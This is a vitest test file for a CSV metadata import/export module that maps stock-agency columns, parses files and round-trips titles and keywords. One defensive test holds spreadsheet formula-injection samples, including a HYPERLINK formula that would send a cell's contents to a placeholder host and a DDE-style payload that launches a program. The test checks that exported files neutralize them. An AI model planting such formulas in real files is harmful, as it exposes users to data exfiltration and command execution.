import { expect, test } from 'vitest';
import { agencyCsvs, csvAgencies } from '../../../shared/exports/agency-csvs.ts';
import type { AssetMetadata } from '../../../shared/records/asset.ts';
import { applyRecord } from './apply-record.ts';
import { type CsvImportConfig, defaultConfig, normalizeConfig } from './config.ts';
import { matchRecords, resolveRecords } from './csv-records.ts';
import { buildExampleCsv } from './example-csv.ts';
import { decodeCsvBytes, parseCsv } from './parse-csv.ts';

const config = (change: Partial<CsvImportConfig> = {}) => ({ ...defaultConfig(), ...change });

test.each([
  ['nothing', null, {}],
  ['a text', 'columns', {}],
  ['unknown choices', { version: 7, ignoreHeader: 'true', fallbackAliases: 0, delimiter: '|', encoding: 1 }, {}],
  ['no columns', { columns: [] }, { columns: [{ field: 'filename', header: 'OriginalFilename' }] }],
  [
    'columns with mistakes',
    {
      ignoreHeader: true,
      columns: [
        { field: 'title', header: ` ${'x'.repeat(120)}`, separator: ';' },
        { field: 'keywords', header: '  ', separator: '|' },
        { field: 'title', header: 'Again' },
        { field: 'toString' },
        7,
      ],
    },
    {
      ignoreHeader: true,
      columns: [
        { field: 'filename', header: 'OriginalFilename' },
        { field: 'title', header: 'x'.repeat(100) },
        { field: 'keywords', header: 'Keywords', separator: '|' },
      ],
    },
  ],
])('a stored configuration with %s is still usable', (_, saved, change) =>
  expect(normalizeConfig(saved)).toEqual(config(change as Partial<CsvImportConfig>)),
);

test.each([
  ['quotes', 'a,b\r\n"say ""hi""","x\r\ny"z\r\n', [['say "hi"', 'x\r\nyz']]],
  ['a quote inside a cell', 'a,b\n5" lens, "x"', [['5" lens', ' "x"']]],
  ['a delimiter inside quotes', '"a,b";c;d\r1;2;3', [['1', '2', '3']]],
  ['as many commas as semicolons', 'a,b;c\n1,2', [['1', '2']]],
  ['tabs', 'a\tb\n1\t2', [['1', '2']]],
  ['blank rows everywhere', '\uFEFF\r\n,,,\r\na,b\r\n \r\n1,2\r\n,\r\n3', [['1', '2'], ['3']]],
])('a file with %s', (_, text, rows) => expect(parseCsv(text).rows.slice(1)).toEqual(rows));

test.each([
  ['a,b\n"1,2\n', 'The CSV contains an unclosed quoted field.'],
  ['a,b\n\n , \n', 'The CSV needs a header row and at least one data row.'],
])('%j is refused', (text, message) => expect(() => parseCsv(text)).toThrow(message));

test('a spreadsheet finds no formula in an exported file, and importing it gives the same words', () => {
  const formulas = ['=HYPERLINK("http://x.example/?"&A2)', "@SUM(1)*cmd|'/C calc'!A0", '+1+1', ' =1', "'=1", "'+5"];
  const plain = ['-1+1', '+1.5', '12', "'sea'", 'a=b', '5 + 5'];
  for (const title of [...formulas, ...plain]) {
    const [{ content = '' } = {}] = agencyCsvs('Pond5', [{ name: 'a.jpg', metadata: { title } }]).files;
    const shown = title.replaceAll('"', '""');
    expect(content).toContain(formulas.includes(title) ? `,"'${shown}",` : `,"${shown}",`);
    expect(parseCsv(content).rows[1]?.[1]).toBe(title);
  }
  for (const title of ['A beach;=cmd()', "Sea;\n '@SUM(1)", 'Sea\n\n+1+1; + 1']) {
    const [{ content = '' } = {}] = agencyCsvs('Pond5', [{ name: 'a.jpg', metadata: { title } }]).files;
    expect(content).not.toMatch(/[;\n]\s*[=+@]/);
    expect(parseCsv(content).rows[1]?.[1]).toBe(title);
  }
});

test('files from Excel keep their accented letters', () => {
  const windows = Uint8Array.of(0x4b, 0xfc, 0x73, 0x74, 0x65);
  expect(decodeCsvBytes(windows)).toBe('Küste');
  expect(decodeCsvBytes(new TextEncoder().encode('\uFEFFKüste'))).toBe('Küste');
  expect(decodeCsvBytes(windows, 'utf-8')).toBe('K\uFFFDste');
});

test('columns are found by their headers, by older ones, or by their order', () => {
  const rows = [
    ['File Name', 'category 2', 'TITLE'],
    [' a.jpg ', 'Nature'],
    [' ', 'People', 'Lost'],
  ];
  const { records, mapping } = resolveRecords(rows, config());
  expect(records).toEqual([{ filename: 'a.jpg', values: { filename: 'a.jpg', title: '', category2: 'Nature' } }]);
  expect(mapping.filter(({ index }) => index >= 0).map(({ column, header }) => [column.field, header])).toEqual([
    ['filename', 'File Name'],
    ['title', 'TITLE'],
    ['category2', 'category 2'],
  ]);
  expect(() => resolveRecords(rows, config({ fallbackAliases: false }))).toThrow(
    'The CSV needs a column named “OriginalFilename”.',
  );
  const columns = config().columns.slice(0, 3);
  const byOrder = resolveRecords([['x'], ['a.jpg', 'One', 'Two']], config({ ignoreHeader: true, columns }));
  expect(byOrder.records[0]?.values).toEqual({ filename: 'a.jpg', title: 'One', description: 'Two' });
});

test('rows are matched by file name, whatever its folder and capitals', () => {
  const assets = ['img_7.jpg', 'IMG_7.eps', 'set.tar.gz'];
  const match = (names: string[], matchMode: CsvImportConfig['matchMode']) => {
    const records = names.map((filename) => ({ filename, values: {} }));
    const { matches, unmatched } = matchRecords(records, assets, { matchMode }, (name) => name);
    return [matches.map(({ asset }) => asset), unmatched];
  };
  expect(match(['Photos\\IMG_7.JPG', 'IMG_7', 'a/img_7.jpg'], 'with-extension')).toEqual([
    ['img_7.jpg', 'img_7.jpg'],
    ['IMG_7'],
  ]);
  expect(match(['IMG_7', 'set.tar.xz', 'set'], 'without-extension')).toEqual([
    ['img_7.jpg', 'IMG_7.eps', 'set.tar.gz'],
    ['set'],
  ]);
});

test.each<[string, Record<string, string>, AssetMetadata, CsvImportConfig['overwrite'], AssetMetadata]>([
  ['blank cells', { title: '', keywords: ' , ', price: '' }, { title: 'Old' }, 'overwrite', { title: 'Old' }],
  ['a new text', { title: 'New' }, { title: 'Old' }, 'overwrite', { title: 'New' }],
  ['a text that is there', { title: 'New' }, { title: 'Old' }, 'fill-empty', { title: 'Old' }],
  ['blanks in its place', { title: 'New' }, { title: ' ' }, 'fill-empty', { title: 'New' }],
  [
    'no and 0 as values',
    { editorial: 'yes', price: '5' },
    { editorial: false, price: 0 },
    'fill-empty',
    { editorial: false, price: 0 },
  ],
  [
    'an unset choice',
    { editorial: 'Yes', illustration: 'none' },
    {},
    'fill-empty',
    { editorial: true, illustration: false },
  ],
  [
    'repeated keywords',
    { keywords: 'Harbor; sunset|harbor,,' },
    { keywords: ['old'] },
    'overwrite',
    { keywords: ['harbor', 'sunset'] },
  ],
  ['keywords that are there', { keywords: 'new' }, { keywords: ['old'] }, 'fill-empty', { keywords: ['old'] }],
  [
    'a place in parts',
    { city: 'Rotterdam', region: '', country: 'Netherlands' },
    {},
    'overwrite',
    { location: 'Rotterdam, Netherlands' },
  ],
  ['a decimal comma', { price: '12,50' }, { price: 3 }, 'overwrite', { price: 3 }],
  ['a hexadecimal price', { price: '0x10' }, {}, 'overwrite', {}],
  ['a price', { price: '1.25e1' }, {}, 'overwrite', { price: 12.5 }],
])('a row with %s', (_, values, existing, overwrite, expected) => {
  const before = structuredClone(existing);
  expect(applyRecord(existing, values, config({ overwrite }))).toEqual(expected);
  expect(existing).toEqual(before);
});

test.each<[string, Partial<CsvImportConfig>, string]>([
  ['the defaults', {}, '"harbor, sunset, boats"'],
  [
    'semicolons',
    {
      delimiter: ';',
      columns: [
        { field: 'filename', header: 'Da;tei' },
        { field: 'keywords', header: 'Ü', separator: '|' },
      ],
    },
    'harbor|sunset|boats',
  ],
  ['tabs, by order', { delimiter: '\t', ignoreHeader: true }, 'harbor, sunset, boats'],
])('the example file with %s is read back by its own configuration', (_, change, keywords) => {
  const settings = config(change);
  const text = buildExampleCsv(settings);
  expect(text).toContain(keywords);
  const { records } = resolveRecords(parseCsv(text, settings.delimiter).rows, settings);
  expect(records.map(({ filename }) => filename)).toEqual(['IMG_0421.jpg', 'IMG_0422.jpg']);
  expect(applyRecord({}, records[0]?.values ?? {}, settings).keywords).toEqual(['harbor', 'sunset', 'boats']);
});

test.each(csvAgencies)('a file made for %s brings the same words back', (agency) => {
  const metadata = { title: 'Boats in the old harbour', description: 'Harbour', keywords: ['boat', 'sea'] };
  const isVideo = ['VideoHive', 'Storyblocks'].includes(agency);
  const [file] = agencyCsvs(agency, [{ name: isVideo ? 'a.mp4' : 'a.jpg', isVideo, metadata }]).files;
  const { records } = resolveRecords(parseCsv(file?.content ?? '', 'auto').rows, config());
  const words = records.map(({ values }) => applyRecord({}, values, config()));
  expect(records.map(({ filename }) => filename)).toEqual([isVideo ? 'a.mp4' : 'a.jpg']);
  for (const name of ['title', 'description', 'keywords'] as const) {
    if (words[0]?.[name] !== undefined) expect(words[0][name]).toEqual(metadata[name]);
  }
  expect(words[0]?.keywords).toEqual(metadata.keywords);
});
